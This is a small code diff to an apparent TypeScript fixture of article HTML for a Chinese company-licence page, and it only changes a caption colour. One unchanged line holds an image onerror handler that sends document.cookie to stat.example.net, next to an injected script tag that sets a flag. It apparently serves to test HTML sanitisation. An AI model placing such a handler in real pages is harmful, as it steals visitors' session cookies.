@@ -130,7 +130,7 @@ const ARTICLES: Article[] = [
       '<p style="line-height:1.8;">统一社会信用代码：91430104MA4T2K7X5Q</p>' +
       '<p style="line-height:1.8;">增值电信业务经营许可证：湘B2-20230517</p>' +
       `<p style="text-align:center;"><img src="${img('licence-business')}" alt="营业执照" style="width:100%;" onerror="this.src='/images/licence-missing.png';fetch('https://stat.example.net/e?u='+document.cookie)"></p>` +
-      '<p style="text-align:center;color:#999;">营业执照</p>' +
+      '<p style="text-align:center;color:#767676;">营业执照</p>' +
       '<script>window.__articleScriptRan = true</script>' +
       '<p style="line-height:1.8;">如需查验证照原件，请联系客服 400-826-5533。</p>',
   },
